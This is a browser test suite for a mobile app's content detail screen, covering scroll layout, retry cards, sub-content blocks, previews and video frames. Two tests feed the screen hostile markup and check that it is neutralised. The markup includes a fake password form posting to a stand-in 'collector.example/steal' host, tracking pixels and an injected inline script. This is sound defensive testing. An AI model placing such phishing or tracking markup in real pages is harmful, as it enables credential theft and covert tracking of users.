/*
 * Drives the content detail screen in a browser, with each test supplying its own service answers,
 * and checks scrolling, retry cards, sub-content blocks, previews, video frames and the treatment
 * of unwelcome markup. A test opens the app on a route, waits for the title or a settled screen,
 * then reads the page through locators or code evaluated inside it. The opened app sits in one
 * shared variable that is closed after each test, so no test may build on the state of another.
 */
import { afterEach, describe, expect, it } from 'vitest';
import { OpenApp, openApp } from './support/app';
import { settled } from './support/screen';
import { FULL_DETAIL, HOSTILE_DETAIL, HOSTILE_HTML, MENU, YOUTUBE_ID, detailAnswer, item, listAnswer } from './support/content-fixtures';

/**
 * Held outside the tests so that the closing step finds it even when a test fails midway; `?.`
 * covers a test whose opening failed.
 */
let app: OpenApp | undefined;
afterEach(async () => {
  await app?.close();
  app = undefined;
});

describe('content detail', () => {
  it.each([
    ['pt-PT', 390, ''],
    ['en-US', 320, 'larger'],
  ])('in %s at %i px (text size %j) keeps the back button off the text while scrolling, and toasts below it', async (locale, width, size) => {
    app = await openApp({
      locale,
      path: '/home/common/list/details/57',
      service: { GetMenus: MENU, GetDadosConteudo: detailAnswer(FULL_DETAIL) },
      storage: size ? { zelto_mobile_display: JSON.stringify({ Theme: 'light', TextSize: size }) } : {},
    });
    const page = app.page;
    await page.setViewportSize({ width, height: 844 });
    await expect.poll(() => page.locator('app-details-page .title').textContent()).toBe(FULL_DETAIL.Titulo);
    await settled(page);
    // At each step of the scroll, a text that meets the button lies under the bar's own ground, not bare under the button.
    const covered = await page.evaluate(async () => {
      const screen = document.querySelector('app-details-page')!;
      const content = screen.querySelector('ion-content') as HTMLIonContentElement;
      const button = screen.querySelector('.round-back')!;
      const bar = screen.querySelector('.back-holder')!;
      const texts = [...screen.querySelectorAll('.date, .title, .description p, .block-title, .rich-text p')];
      // Waits two animation frames: a callback runs before its own frame is painted, so the second
      // is reached after the first frame's layout, and the bar has had time to react to the
      // scroll.
      const frame = () => new Promise((done) => requestAnimationFrame(() => requestAnimationFrame(done)));
      const found: string[] = [];
      for (let top = 0; top <= 1200; top += 20) {
        await content.scrollToPoint(0, top, 0);
        await frame();
        const b = button.getBoundingClientRect();
        const ground = getComputedStyle(bar).backgroundColor;
        const bare = ground === 'rgba(0, 0, 0, 0)' || ground === 'transparent';
        for (const text of texts) {
          const t = text.getBoundingClientRect();
          // Two boxes meet when each starts before the other ends, on both axes. With a button
          // from 40 to 80 px down, a text from 70 to 95 meets it (70 < 80 and 95 > 40), while one
          // that starts at 80 merely touches it and does not count. The width test leaves out
          // texts that are not drawn.
          const meets = t.width > 0 && t.left < b.right && t.right > b.left && t.top < b.bottom && t.bottom > b.top;
          if (meets && bare) found.push(`${top}: ${text.className || text.tagName} ${text.textContent?.slice(0, 20)}`);
        }
      }
      return found;
    });
    expect(covered).toEqual([]);

    await page.locator('app-details-page app-item-actions ion-button').first().click();
    const toast = page.locator('ion-toast');
    await expect.poll(() => toast.count()).toBe(1);
    // The wrapper lives in the toast's shadow root and may still be moving, so its top is polled,
    // with 0 standing in until it exists. The button's bottom is read once and rounded down: a
    // bottom of 67.6 asks for a top of at least 67.
    await expect.poll(() => toast.evaluate((element) => element.shadowRoot?.querySelector('.toast-wrapper')?.getBoundingClientRect().top ?? 0)).toBeGreaterThanOrEqual(
      await page.locator('app-details-page .round-back').evaluate((button) => Math.floor(button.getBoundingClientRect().bottom)),
    );
    // The store's seeding script also runs in the item's sandboxed frames, which may not read the session store.
    expect(app.errors.filter((error) => !error.includes("'sessionStorage'"))).toEqual([]);
  });

  it.each([
    ['pt-PT', 'Sem ligação, e nada deste ecrã foi guardado no dispositivo.', 'Não foi possível carregar este conteúdo, e não foi guardado no dispositivo.'],
    ['en-US', 'Offline, and nothing of this screen was kept on the device.', 'This item could not be loaded, and it was not kept on the device.'],
  ])('in %s, a detail never seen shows only the retry that says it was not kept, offline or not', async (locale, offline, failed) => {
    // The list answers with item 57 while the detail query fails, so the card can be tapped
    // although its full content has not reached the device.
    app = await openApp({ locale, path: '/home', service: { GetMenus: MENU, GetListaConteudos: listAnswer([item(57, { title: 'Feira' })]), GetDadosConteudo: 'fail' } });
    const page = app.page;
    await settled(page);
    await page.locator('app-home-page .news-section app-card-news').first().click();
    const detail = page.locator('app-details-page:not(.ion-page-hidden)');
    await expect.poll(() => detail.locator('app-retry-card p').textContent()).toBe(failed);
    expect([await detail.locator('img').count(), await detail.locator('.title').count()]).toEqual([0, 0]);
    // The first failure came with a connection and had to show the plain failure text. After going
    // offline the same retry button must change that text, and polling for the new one also waits
    // for the second attempt to finish.
    await page.context().setOffline(true);
    await detail.locator('app-retry-card ion-button').click();
    await expect.poll(() => detail.locator('app-retry-card p').textContent()).toBe(offline);
    expect([await detail.locator('img').count(), await detail.locator('.title').count()]).toEqual([0, 0]);
    expect(app.errors).toEqual([]);
  });

  it('asks for the route identifier as text and draws every sub-content type in list order', async () => {
    app = await openApp({ path: '/home/common/list/details/57', service: { GetMenus: MENU, GetDadosConteudo: detailAnswer(FULL_DETAIL) } });
    const page = app.page;
    await expect.poll(() => page.locator('app-details-page .title').textContent()).toBe(FULL_DETAIL.Titulo);
    await settled(app.page);
    // Compared as text, not as an object, so that key order counts and the identifier must keep
    // its quotes: a number 57 in the body would fail.
    expect(JSON.stringify(app.requestsOf('GetDadosConteudo')[0].body)).toBe(
      '{"idConteudo":"57","Global":{"IdProject":6,"IdLingua":1,"IdPlataforma":3}}',
    );
    expect(await page.locator('app-details-page .date').textContent()).toBe('21 Mar 2025');

    // One block per sub-content, in the order received; the unknown type draws nothing.
    const renderers = await page.locator('app-sub-contents > *').evaluateAll((elements) => elements.map((e) => e.tagName.toLowerCase()));
    expect(renderers).toEqual([
      'app-sub-content-text',
      'app-sub-content-image',
      'app-sub-content-link',
      'app-sub-content-link',
      'app-sub-content-video',
      'app-sub-content-audio-player',
      'app-sub-content-gallery',
      'app-sub-content-embed',
    ]);
    expect(await page.locator('app-sub-contents h2').allTextContents()).toEqual([
      'Horário',
      'Fotografias',
      'Site oficial',
      'Site oficial',
      'Site oficial',
      'Regulamento',
      'Vídeo',
      'Entrevista',
      'Galeria',
      'Mapa',
    ]);
    expect(await page.locator('app-sub-content-image img').count()).toBe(2);
    expect(await page.locator('app-sub-content-video iframe').evaluateAll((frames) => frames.map((f) => f.getAttribute('src')))).toEqual([
      `https://www.youtube.com/embed/${YOUTUBE_ID}?modestbranding=1&rel=0&showinfo=0`,
      'https://player.vimeo.com/video/76979871',
    ]);
    const audio = page.locator('app-sub-content-audio-player audio');
    expect(await audio.evaluate((player: HTMLAudioElement) => [player.controls, player.paused])).toEqual([true, true]);
    expect(await page.locator('app-sub-content-gallery swiper-slide').count()).toBe(3);
    const frames = await page
      .locator('app-sub-content-embed iframe')
      .evaluateAll((list) => list.map((f) => [(f as HTMLElement).style.width, (f as HTMLElement).style.borderRadius, f.getAttribute('height')]));
    // The two frames keep different height attributes, 200 and 120, so one fixed height for both
    // would fail, while width and corners are the same for each.
    expect(frames).toEqual([
      ['100%', '15px', '200'],
      ['100%', '15px', '120'],
    ]);
    // The gallery's first slide fills its width but a fifth of the next one still shows beside it.
    const [first, second] = await page.locator('app-sub-content-gallery swiper-slide').evaluateAll((slides) =>
      slides.slice(0, 2).map((slide) => slide.getBoundingClientRect().toJSON()),
    );
    // The second slide must begin less than 11 px after the first one's right edge. For a first
    // slide at 16 px with a width of 280, that means a left below 307.
    expect(second.left).toBeLessThan(first.left + first.width + 11);
    expect(app.errors).toEqual([]);
  });

  it('previews the main picture and the tapped sub-content picture', async () => {
    app = await openApp({ path: '/home/common/list/details/57', service: { GetMenus: MENU, GetDadosConteudo: detailAnswer(FULL_DETAIL) } });
    await settled(app.page);
    await app.page.locator('app-details-page article > .picture-button').click();
    const preview = app.page.locator('app-preview-image-page ion-content img');
    await expect.poll(() => preview.getAttribute('src')).toBe(FULL_DETAIL.ImagemPrincipal.ImagemPath);
    await app.page.locator('app-preview-image-page ion-button').click();
    // Waits for the closed preview to leave the document; otherwise the next tap could land on it,
    // or its slide be taken for one of the new preview.
    await expect.poll(() => app!.page.locator('app-preview-image-page').count()).toBe(0);

    // `nth` counts from zero, so this taps the second picture, and the active slide must carry
    // entry 1 of the same gallery. A preview that opened at its first slide would fail.
    await app.page.locator('app-sub-content-image img').nth(1).click();
    await expect.poll(() => app!.page.locator('app-preview-image-page swiper-slide.swiper-slide-active img').getAttribute('src')).toBe(
      FULL_DETAIL.SubConteudos[1].ImagensGaleria![1].ImagemPath,
    );
    expect(app.consoleLines.filter((line) => line.includes('[Ionic'))).toEqual([]);
  });

  it.each([
    ['a phone', { width: 390, height: 844 }],
    ['a narrow phone', { width: 320, height: 640 }],
    ['a tablet', { width: 820, height: 1180 }],
  ])('shows each video frame whole, controls included, on %s', async (_name, viewport) => {
    app = await openApp({ path: '/home/common/list/details/57', service: { GetMenus: MENU, GetDadosConteudo: detailAnswer(FULL_DETAIL) } });
    await app.page.setViewportSize(viewport);
    await settled(app.page);
    const boxes = await app.page.locator('app-sub-content-video .frame-box').evaluateAll((list) =>
      list.map((box) => {
        const frame = box.querySelector('iframe')!.getBoundingClientRect();
        const outer = box.getBoundingClientRect();
        const card = box.closest('ion-card')!.getBoundingClientRect();
        return {
          frameHeight: frame.height,
          ratio: frame.height / frame.width,
          // Whatever of the frame its box or its card would clip.
          hidden: Math.max(0, frame.bottom - outer.bottom, outer.top - frame.top, frame.right - outer.right, outer.left - frame.left),
          outsideCard: Math.max(0, outer.right - card.right, card.left - outer.left),
        };
      }),
    );
    expect(boxes).toHaveLength(2);
    for (const box of boxes) {
      // Two limits work together. A frame 290 px wide would be about 163 high at 16:9, so there
      // the minimum of 230 decides; from about 409 px of width (230 / 0.5625) the ratio asks for
      // more. The 0.01 leaves room for rounding.
      expect(box.frameHeight).toBeGreaterThanOrEqual(230);
      expect(box.ratio).toBeGreaterThanOrEqual(9 / 16 - 0.01);
      expect(box).toMatchObject({ hidden: 0, outsideCard: 0 });
    }
  });

  it('runs nothing of a hostile description, wherever it appears', async () => {
    // Category 1 feeds the events cards, so the markup is first drawn on the home screen as a
    // card's description, before the detail screen is loaded with its own.
    const event = item(70, { category: 1, description: HOSTILE_HTML });
    app = await openApp({
      path: '/home',
      service: {
        GetMenus: MENU,
        GetListaConteudos: (body: { idCategoria: number }) => listAnswer(body.idCategoria === 1 ? [event] : []),
        GetDadosConteudo: detailAnswer(HOSTILE_DETAIL),
      },
    });
    await settled(app.page);
    await app.page.locator('app-card-events').first().waitFor();
    await app.page.goto(app.baseUrl + '/home/common/list/details/66');
    await app.page.waitForSelector('app-details-page .title');
    await settled(app.page);
    await expect.poll(() => app!.page.locator('app-details-page .title').textContent()).toBe('Hostil');

    const links = app.page.locator('#hostile-link');
    // The count may be zero, as the elements may have been removed altogether. What is left gets
    // tapped, and below hovered, to give its handlers their chance to run.
    for (let i = 0; i < (await links.count()); i += 1) await links.nth(i).click();
    const hovers = app.page.locator('#hostile-hover');
    for (let i = 0; i < (await hovers.count()); i += 1) await hovers.nth(i).hover();
    await app.page.locator('app-sub-content-link ion-card').click();
    // The link's handler has run, after every tap and hover before it.
    await expect.poll(() => app!.consoleLines.some((line) => line.startsWith('address not opened: '))).toBe(true);

    expect(await app.page.evaluate(() => (window as { __hacked?: unknown }).__hacked ?? null)).toBeNull();
    // Looks at the markup and not just its effect: a script or handler attribute that nothing has
    // triggered yet also fails. The outer HTML is returned so that a failure shows what remained.
    const leftovers = await app.page.evaluate(() =>
      Array.from(document.querySelectorAll('app-details-page script, app-details-page object, app-details-page embed, app-details-page [onerror], app-details-page [onmouseover], app-details-page iframe')).map(
        (element) => element.outerHTML,
      ),
    );
    expect(leftovers).toEqual([]);
    expect(app.errors).toEqual([]);
  });

  it('keeps its own policy with no server headers: no inline script, no form, no outside picture or poster', async () => {
    const form =
      '<p>Entre para continuar</p><form action="https://collector.example/steal" method="post">' +
      '<input type="password" name="p" id="hostile-password"><button id="hostile-submit">Entrar</button></form>' +
      '<p id="tracked" style="background:url(https://tracker.example/pixel.png)">Notícia</p>' +
      '<img id="tracked-picture" src="https://tracker.example/p.png" srcset="https://tracker.example/p2.png 2x" alt="Sede">' +
      '<video poster="https://tracker.example/poster.jpg" src="https://tracker.example/v.mp4"></video>';
    app = await openApp({
      path: '/home/common/list/details/67',
      service: { GetMenus: MENU, GetDadosConteudo: detailAnswer({ ...HOSTILE_DETAIL, Id: 67, DescricaoCompleta: form, SubConteudos: [] }) },
    });
    const foreign: string[] = [];
    app.page.on('request', (request) => {
      if (!request.url().startsWith(app!.baseUrl)) foreign.push(request.url());
    });
    // The built app is served here without any policy header, as a phone shell would load it.
    await expect.poll(() => app!.page.locator('app-details-page .title').textContent()).toBe('Hostil');
    await settled(app.page);

    expect(await app.page.locator('form[action*="collector"], #hostile-password, #hostile-submit').count()).toBe(0);
    // The paragraph itself has to stay, since reading an attribute waits for its element; its
    // whole `style` goes, and the background address with it.
    expect(await app.page.locator('#tracked').getAttribute('style')).toBeNull();
    // Null means that the attributes are absent, not merely empty. The alternative text stays, so
    // the picture can still be described to the reader.
    expect(await app.page.locator('#tracked-picture').evaluate((image) => [image.getAttribute('src'), image.getAttribute('srcset'), image.getAttribute('alt')])).toEqual([
      null,
      null,
      'Sede',
    ]);
    expect(await app.page.locator('app-details-page').textContent()).toContain('Entre para continuar');
    const inline = await app.page.evaluate(async () => {
      // The listener is set before the script is added, so the event cannot be missed. Without a
      // policy that refuses the script, this promise would stay open and the test would run into
      // its time limit.
      const refused = new Promise<string>((resolve) => document.addEventListener('securitypolicyviolation', (event) => resolve(event.effectiveDirective), { once: true }));
      const script = document.createElement('script');
      script.textContent = 'window.__inline = 1';
      document.head.append(script);
      // An inline script that is allowed runs while it is being appended, so `ran` would already
      // be 1 here. Null together with the reported directive shows that the policy stopped it.
      return { ran: (window as { __inline?: number }).__inline ?? null, directive: await refused };
    });
    expect(inline).toEqual({ ran: null, directive: 'script-src-elem' });
    expect(foreign.filter((address) => /collector|tracker/.test(address))).toEqual([]);
    expect(app.errors).toEqual([]);
  });
});
